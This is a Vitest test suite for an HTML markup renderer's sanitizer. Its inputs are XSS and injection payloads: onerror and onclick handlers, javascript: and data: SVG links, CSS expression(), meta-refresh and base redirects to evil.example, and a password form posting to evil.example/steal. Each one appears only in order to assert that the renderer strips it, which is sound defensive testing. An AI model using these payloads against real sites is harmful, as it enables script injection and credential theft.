// The markup renderer runs nothing from the server and binds only allowed operations.
import { describe, expect, it, vi } from 'vitest';
import '../testing/dom-fixes.ts';
import { createMarkupRenderer, keptStyle } from './markup.ts';

/**
 * Each call gets its own renderer and an unattached box, so no state carries over between cases.
 */
const render = (html: string, ops?: Record<string, (el: HTMLElement) => void>) => {
  const target = document.createElement('div');
  createMarkupRenderer().render(target, html, ops);
  return target;
};

describe('markup renderer', () => {
  it('runs no script, handler or javascript: link, while data attributes, classes and ids survive', () => {
    const ran = vi.fn();
    // Inline handlers look names up on window, so the function must live there for a surviving
    // handler to be noticed. Without it, a handler that slipped through would throw instead of
    // being counted.
    (window as unknown as { pwn: () => void }).pwn = ran;
    const t = render(
      '<div id="box" class="artbox" data-id="12" data-pic="/a.png$$$">' +
        '<img src="x" onerror="pwn()"><script>pwn()</script>' +
        '<a id="lnk" href="javascript:pwn()">x</a>' +
        '<span onclick="pwn()" class="t">t</span></div>',
    );
    const box = t.querySelector<HTMLElement>('#box')!;
    expect(box.className).toBe('artbox');
    expect(box.dataset.id).toBe('12');
    expect(box.dataset.pic).toBe('/a.png$$$');
    expect(t.querySelector('script')).toBeNull();
    expect(t.innerHTML).not.toMatch(/onerror|onclick|javascript:/i);
    expect(t.querySelector('#lnk')!.getAttribute('href')).toBeNull();
    // The attribute checks above cover the markup as text; these clicks also prove that no handler
    // is left on the elements themselves.
    t.querySelector<HTMLElement>('.t')!.click();
    t.querySelector<HTMLElement>('#lnk')!.click();
    expect(ran).not.toHaveBeenCalled();
  });

  it('binds allowed operations from an inline name(this) call or data-op, and nothing else', () => {
    const dozan = vi.fn();
    const docomment = vi.fn();
    // Each element tests one rule. The first two name an allowed operation inline, the second with
    // a trailing semicolon. "alert" is not among the operations given, and the chained call does
    // not match the pattern, which must cover the whole attribute. "constructor" exists on every
    // plain object by inheritance, so it is refused only because the lookup accepts own properties
    // alone.
    const t = render(
      '<a class="zan" data-id="5" onclick="dozan(this)">赞</a>' +
        '<b class="c" ontap="docomment(this);">评</b>' +
        '<i class="bad" onclick="alert(this)">x</i>' +
        '<i class="chain" onclick="dozan(this);alert(1)">x</i>' +
        '<i class="d" data-op="docomment">y</i><i class="e" data-op="constructor">z</i>',
      { dozan, docomment },
    );
    const zan = t.querySelector<HTMLElement>('.zan')!;
    zan.click();
    expect(dozan).toHaveBeenCalledWith(zan);
    t.querySelector<HTMLElement>('.c')!.click();
    t.querySelector<HTMLElement>('.d')!.click();
    // Once from the inline ontap call and once from the data-op attribute: both are bound to
    // click.
    expect(docomment).toHaveBeenCalledTimes(2);
    for (const sel of ['.bad', '.chain', '.e']) t.querySelector<HTMLElement>(sel)!.click();
    // Still the single call from the first link, so the chained handler did not run its allowed
    // half either.
    expect(dozan).toHaveBeenCalledTimes(1);
    expect(t.querySelector('.bad')!.hasAttribute('data-op')).toBe(false);
  });

  it('appends when asked and otherwise replaces; sanitize returns clean text', () => {
    const m = createMarkupRenderer();
    const t = document.createElement('div');
    m.render(t, '<p>1</p>');
    m.render(t, '<p>2</p>', undefined, true);
    expect(t.textContent).toBe('12');
    m.render(t, '<p>3</p>');
    expect(t.textContent).toBe('3');
    // The same source again (a row drawn again) gets nodes of its own: the first copy stays in place.
    const again = document.createElement('div');
    m.render(again, '<p>3</p>');
    expect([t.innerHTML, again.innerHTML]).toEqual(['<p>3</p>', '<p>3</p>']);
    expect(m.sanitize('<b onclick="x()">a</b><script>1</script>')).toBe('<b>a</b>');
  });

  // The last column is a selector for what must be gone. Harmless neighbours such as the paragraph
  // may stay.
  it.each([
    ['a style sheet', '<style>*{color:red!important}</style><p>t</p>', 'style'],
    ['a style sheet inside SVG', '<svg><style>*{fill:red}</style></svg>', 'style'],
    ['a linked style sheet', '<link rel="stylesheet" href="data:text/css,*{color:red}"><p>t</p>', 'link'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>t</p>', 'meta'],
    ['a base address', '<base href="https://evil.example/"><p>t</p>', 'base'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal"><input name="password"><button>登录</button></form>',
      'form, input',
    ],
  ])('keeps markup inside its box: no %s', (_label, html, gone) => {
    const t = render(html);
    expect(t.querySelector(gone)).toBeNull();
    // Looks at the whole result, so an address or rule that moved into some other attribute or
    // into plain text would fail as well.
    expect(t.innerHTML).not.toMatch(/evil\.example|fill:red|color:red/);
  });

  it('keeps only colour, weight, alignment and text sizes in style attributes, nothing positioned', () => {
    // In the first element only colour and weight are on the list. In the second, the doubled
    // backslash puts a CSS escape inside "position"; names are compared as written, so the escaped
    // form matches nothing. With no declaration kept, the attribute is removed rather than left
    // empty.
    const t = render(
      '<div id="a" style="position: fixed; inset: 0; z-index: 9999; color: #c00; font-weight: bold">x</div>' +
        '<p id="b" style="posit\\ion:absolute;top:0;background-image:url(https://evil.example/x.png)">y</p>' +
        '<span id="c" style="font-size: 14px; text-align: center; background-color: rgb(1, 2, 3)">z</span>',
    );
    expect(t.querySelector('#a')!.getAttribute('style')).toBe('color: #c00; font-weight: bold');
    expect(t.querySelector('#b')!.hasAttribute('style')).toBe(false);
    expect(t.querySelector('#c')!.getAttribute('style')).toBe(
      'font-size: 14px; text-align: center; background-color: rgb(1, 2, 3)',
    );
    // The first colour is dropped for its value, not its name, and 900px is above the 48px limit
    // for text. The last declaration is kept and rewritten with a space after the colon.
    expect(keptStyle('color: expression(alert(1)); font-size: 900px; color:red')).toBe('color: red');
  });

  it('shows pictures only from http(s) addresses and server paths', () => {
    // The first three are accepted. The fourth starts with two slashes, which a browser reads as
    // another host, so a single leading slash is required for a server path.
    const srcs = [
      'https://api.example/a.png',
      'http://api.example/b.png',
      '/uploads/c.png',
      '//evil.example/d.png',
      'data:image/svg+xml,<svg onload=alert(1)>',
      'javascript:alert(1)',
      'blob:https://x/1',
    ];
    const t = render(srcs.map((s) => `<img src="${s}" fetchpriority="high">`).join(''));
    // The download order a picture asks for is kept.
    expect(t.querySelector('img')?.getAttribute('fetchpriority')).toBe('high');
    // A refused address costs the picture its src but not its element, so all seven are still
    // found and the last four give null.
    expect(Array.from(t.querySelectorAll('img')).map((i) => i.getAttribute('src'))).toEqual([
      ...srcs.slice(0, 3),
      null,
      null,
      null,
      null,
    ]);
  });
});
